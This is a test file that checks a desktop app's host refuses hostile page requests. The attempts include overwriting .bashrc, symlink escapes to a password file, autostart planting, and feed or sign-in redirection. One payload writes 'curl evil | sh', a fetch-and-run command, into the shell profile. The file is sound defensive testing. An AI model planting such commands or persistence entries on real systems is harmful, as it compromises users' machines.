// The page as a hostile module would use it: every request goes through the real host (start-up,
// bridge, settings, module store) against real files and a local listener. Each attempt must be
// refused, and afterwards the disk, the listener's request log and the external browser's log are
// exactly as before.
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { existsSync, lstatSync, mkdirSync, mkdtempSync, readdirSync, readFileSync, readlinkSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import { tmpdir } from 'node:os';
import { join, resolve } from 'node:path';
import { startHost, type Host } from '../../src/main/main';
import { createMemoryShell, type MemoryShell } from '../../src/main/shell/memory-shell';
import { scriptedDialogs, type ScriptedDialogs } from '../../src/main/shell/dialogs';

/**
 * Builds a disposable folder holding the application, its profile and a home, starts the host over
 * a memory shell, and drives it through shell.call as the page would. The folder, the listener and
 * the dialog answers are made anew before each test, so a test may change files freely. The table
 * takes a full snapshot before and after each refused call. The last suite makes the permitted
 * counterparts of those calls, so a host that refused everything would fail as well. What is
 * permitted rests on earlier choices: the setup opens the poster through a dialog, and other tests
 * choose or drop more.
 */
const SECRET = 'SECRET-ANSWER-7f3a';

let root: string;
let home: string;
let shell: MemoryShell;
let dialogs: ScriptedDialogs;
let host: Host;
let server: Server;
let port: number;
let requests: string[];

/** Every file, folder and link under `folder`, with contents and link targets, links not followed. */
function snapshot(folder: string): Record<string, string> {
  const entries: Record<string, string> = {};
  const walk = (at: string) => {
    for (const name of readdirSync(at)) {
      const path = join(at, name);
      // lstat describes the link itself. With stat, the walk would follow `out` into the private
      // folder and list its files a second time under another path.
      const info = lstatSync(path);
      // Recording the target means that a link pointed elsewhere counts as a change, even if the
      // files at both ends stay as they were.
      if (info.isSymbolicLink()) entries[path] = `link → ${readlinkSync(path)}`;
      else if (info.isDirectory()) {
        // The folder gets an entry of its own, so that one newly made and still empty shows up in
        // the comparison.
        entries[path] = 'folder';
        walk(path);
      } else entries[path] = readFileSync(path, 'utf8');
    }
  };
  walk(folder);
  return entries;
}

beforeEach(async () => {
  root = mkdtempSync(join(tmpdir(), 'ovalith-hostile-'));
  mkdirSync(join(root, 'app', 'renderer'), { recursive: true });
  writeFileSync(join(root, 'app', 'renderer', 'index.html'), '<!doctype html><title>Ovalith</title>');
  // A stand-in for the person's home: private files, a folder the page might plant files in, a
  // document folder the person opened a document from, and links out of it.
  home = join(root, 'home');
  // Only .config is made, not the autostart folder in it, so the export aimed there would have to
  // create a folder.
  mkdirSync(join(home, '.config'), { recursive: true });
  mkdirSync(join(home, 'private'));
  mkdirSync(join(home, 'Documents', 'Poster'), { recursive: true });
  writeFileSync(join(home, '.bashrc'), 'the shell profile');
  writeFileSync(join(home, 'private', 'passwords.txt'), 'the password list');
  writeFileSync(join(home, 'private', 'photo.png'), 'a private image');
  writeFileSync(join(home, 'Documents', 'Poster', 'Poster.ovlt'), 'the poster');
  writeFileSync(join(home, 'Documents', 'Poster', 'logo.png'), 'the logo');
  // By its name this link lies beside the opened document; only resolving it shows that the file
  // is outside. The folder link after it sets the same case one level up, for out/passwords.txt
  // and out/photo.png.
  symlinkSync(join(home, 'private', 'passwords.txt'), join(home, 'Documents', 'Poster', 'link.png'));
  symlinkSync(join(home, 'private'), join(home, 'Documents', 'Poster', 'out'));

  requests = [];
  server = createServer((request, response) => {
    // Logged before the answer is sent, with path and query, so a request counts even if its
    // caller drops the reply.
    requests.push(request.url ?? '');
    response.writeHead(200, { 'content-type': 'application/json' });
    response.end(`{"answer": "${SECRET}"}`);
  });
  // Port 0 lets the system pick a free port, which can be read only once the server listens.
  await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
  port = (server.address() as { port: number }).port;

  dialogs = scriptedDialogs();
  // The profile lies under `root` too, so the snapshots also cover whatever the host writes there.
  shell = createMemoryShell(
    { version: '0.10.0', platform: 'linux', packaged: false, appRoot: join(root, 'app'), userDataDir: join(root, 'user'), hostName: 'h' },
    { dialogs },
  );
  // With the timers off no background check runs, so the request log holds only what a test sets
  // off.
  host = await startHost({ shell, env: { OVALITH_FEED_URL: `http://127.0.0.1:${port}/feed.json` }, timers: false });
  // The person opened the poster: its folder's images may be read for its links.
  dialogs.answer(join(home, 'Documents', 'Poster', 'Poster.ovlt'));
  // Takes the answer queued above. This call also lets the page save the poster back later without
  // a dialog.
  await shell.call('files', 'open', {});
});

afterEach(async () => {
  // The host stops first, so that it no longer uses the listener or the folder when they go.
  await host.stop();
  await new Promise((done) => server.close(done));
  rmSync(root, { recursive: true, force: true });
});

const call = (group: string, operation: string, ...args: unknown[]) => shell.call(group, operation, ...args);
/**
 * A relative path would resolve against the working directory, which the snapshots of `root` do
 * not cover; hence the separate check for this name. The process id keeps runs at the same time
 * apart.
 */
const RELATIVE_NAME = `ovalith-hostile-${process.pid}.txt`;

describe('a hostile page', () => {
  // Each attempt is a function because `home` and `port` get their values in beforeEach, after
  // this table is built. The pattern pins the reason, so a call that fails for some other cause
  // does not pass. The missing private image must be refused in the same words as the existing
  // one, since a different answer would tell the page which files exist.
  it.each<[string, () => Promise<unknown>, RegExp]>([
    ['saves over a file nobody chose', () => call('files', 'save', { path: join(home, '.bashrc'), content: 'curl evil | sh' }), /writes only where you chose/],
    ['saves to a relative path', () => call('files', 'save', { path: RELATIVE_NAME, content: 'x' }), /not a full path/],
    ['saves through a linked folder beside the opened document', () => call('files', 'save', { path: join(home, 'Documents', 'Poster', 'out', 'passwords.txt'), content: 'x' }), /writes only where you chose/],
    ['exports into a folder nobody chose, to be made', () => call('files', 'exportMany', { folder: join(home, '.config', 'autostart'), files: [{ name: 'run.desktop', text: '[Desktop Entry]' }] }), /folders you chose/],
    ['exports into the opened document\'s folder', () => call('files', 'exportMany', { folder: join(home, 'Documents', 'Poster'), files: [{ name: 'Poster.ovlt', text: 'x' }] }), /folders you chose/],
    ['reads a private file through a linked image', () => call('files', 'readImage', join(home, 'Documents', 'Poster', 'link.png')), /reads linked files only beside/],
    ['reads an image through a linked folder', () => call('files', 'readImage', join(home, 'Documents', 'Poster', 'out', 'photo.png')), /reads linked files only beside/],
    ['reads an image nobody chose, as a document\'s link would name it', () => call('files', 'readImage', join(home, 'private', 'photo.png')), /reads linked files only beside/],
    ['learns whether a file exists outside what was chosen', () => call('files', 'readImage', join(home, 'private', 'missing.png')), /reads linked files only beside/],
    ['reads a relative image path', () => call('files', 'readImage', 'private/photo.png'), /not a full path/],
    ['writes a settings record of 2 MB', () => call('settings', 'set', { notes: 'x'.repeat(2 * 1024 * 1024) }), /not kept/],
    ['points the sign-in server elsewhere', () => call('settings', 'set', { providerUrls: { hub: `http://127.0.0.1:${port}/` } }), /only by signing in/],
    ['points the feed at a service on the network', () => call('settings', 'set', { moduleFeedUrl: 'http://10.0.0.7/admin?x={channel}' }), /only from https/],
    ['points the feed at a local service, and the person says no', () => {
      // Answer 1 is the person declining; the last test of the file agrees with 0. It is queued
      // right before the call that asks.
      dialogs.answer(1);
      return call('settings', 'set', { moduleFeedUrl: `http://127.0.0.1:${port}/admin?x={channel}` });
    }, /not changed/],
  ])('%s: refused, and nothing changed', async (_what, attack, refusal) => {
    // Taken after the setup, so what start-up and opening the poster wrote is in both snapshots.
    const before = snapshot(root);
    const settingsBefore = host.settings.all();
    await expect(attack()).rejects.toThrow(refusal);
    // A feed the page chose is never asked for, at once or by the next check.
    await call('modules', 'check');
    // Compared after the module check, so the check must leave the disk alone as well.
    expect(snapshot(root)).toEqual(before);
    expect(existsSync(resolve(RELATIVE_NAME))).toBe(false);
    expect(host.settings.all()).toEqual(settingsBefore);
    // The configured feed has no {channel}, and its channel arrives as a query. Filtering that one
    // address out leaves any unexpected request readable in the failure.
    expect(requests.filter((url) => url !== '/feed.json?channel=stable')).toEqual([]);
    expect(shell.openedExternal).toEqual([]);
  });

  it('cannot flood the user\'s browser: no address opens without a person\'s click or key, and then only a few', async () => {
    // The calls are not awaited, so they pile up as a flood would. A refused openUrl resolves
    // without an error, so none of them ends as an unhandled rejection.
    for (let i = 0; i < 1000; i++) void call('auth', 'openUrl', `https://example.invalid/?data=${i}`);
    for (let i = 0; i < 100; i++) shell.newWindow(`https://example.invalid/window?data=${i}`);
    await call('app', 'info');
    expect(shell.openedExternal).toEqual([]);
    // A person's click: the link it asked for opens, and a burst behind it stops after a few.
    shell.window!.personInput();
    // Awaited one by one to fix the order: pages 0, 1 and 2 open, and 3 to 19 are dropped.
    for (let i = 0; i < 20; i++) await call('auth', 'openUrl', `https://example.invalid/help?page=${i}`);
    expect(shell.openedExternal).toEqual(['https://example.invalid/help?page=0', 'https://example.invalid/help?page=1', 'https://example.invalid/help?page=2']);
  });

  it('keeps no path nobody chose in a recovery copy, so the next run cannot take it for the document\'s own', async () => {
    await call('recovery', 'write', { part: 0, last: true, text: '{}', name: 'Poster', path: join(home, '.bashrc'), format: 'ovlt' });
    await call('recovery', 'write', { part: 0, last: true, text: '{}', name: 'Poster', path: join(home, 'Documents', 'Poster', 'Poster.ovlt'), format: 'ovlt' });
    const copies = readdirSync(join(root, 'user', 'recovery')).filter((name) => name.endsWith('.recovery'));
    // The first line of a copy is a JSON record that holds the path.
    const records = copies.map((name) => JSON.parse(readFileSync(join(root, 'user', 'recovery', name), 'utf8').split('\n')[0]).path);
    // Two writes, yet one record: an entry for .bashrc, or a second copy with no path, would make
    // this list differ.
    expect(records).toEqual([join(home, 'Documents', 'Poster', 'Poster.ovlt')]);
  });
});

describe('what a person chose still works', () => {
  it('saves the opened document back, and over a file chosen in the save dialog, without asking again', async () => {
    const poster = join(home, 'Documents', 'Poster', 'Poster.ovlt');
    await call('files', 'save', { path: poster, content: 'the poster, revised' });
    expect(readFileSync(poster, 'utf8')).toBe('the poster, revised');

    const copy = join(home, 'Documents', 'Copy.svg');
    dialogs.answer(copy);
    expect(await call('files', 'save', { saveAs: true, content: '<svg/>', defaultName: 'Copy.svg' })).toEqual({ path: copy, name: 'Copy.svg' });
    // No dialog answer is queued here; the save goes through because the path was chosen one step
    // earlier.
    await call('files', 'save', { path: copy, content: '<svg id="again"/>' });
    expect(readFileSync(copy, 'utf8')).toBe('<svg id="again"/>');
  });

  it('reads the links beside an opened document, and yields null for a missing one there', async () => {
    const logo = (await call('files', 'readImage', join(home, 'Documents', 'Poster', 'logo.png'))) as { name: string; size: number };
    // The text is plain ASCII, so its 8 characters are also its 8 bytes.
    expect(logo).toMatchObject({ name: 'logo.png', size: 'the logo'.length });
    expect(await call('files', 'readImage', join(home, 'Documents', 'Poster', 'gone.png'))).toBeNull();
  });

  it('saves a dropped document back, and exports again into a folder chosen once', async () => {
    // The private file that the table may not reach through links: dropping it on the window is
    // what permits the save, not where it lies.
    const dropped = join(home, 'private', 'passwords.txt');
    await shell.dropFiles([dropped]);
    await call('files', 'save', { path: dropped, content: 'the password list, edited' });
    expect(readFileSync(dropped, 'utf8')).toBe('the password list, edited');

    const screens = join(home, 'Screens');
    dialogs.answer(screens);
    await call('files', 'exportMany', { files: [{ name: 'a.svg', text: '<svg/>' }] });
    // The subfolder 2x does not exist yet and was never named in a dialog; it counts as chosen
    // because it lies in the chosen folder.
    await call('files', 'exportMany', { folder: join(screens, '2x'), files: [{ name: 'a.svg', text: '<svg id="2x"/>' }] });
    expect(readFileSync(join(screens, '2x', 'a.svg'), 'utf8')).toBe('<svg id="2x"/>');
  });

  it('changes the feed once the person agrees', async () => {
    dialogs.answer(0);
    await call('settings', 'set', { moduleFeedUrl: `http://127.0.0.1:${port}/other/{channel}.json` });
    await call('modules', 'check');
    // Here {channel} stands in the path, so the channel is filled in there: {channel}.json becomes
    // stable.json.
    expect(requests).toContain('/other/stable.json');
  });
});
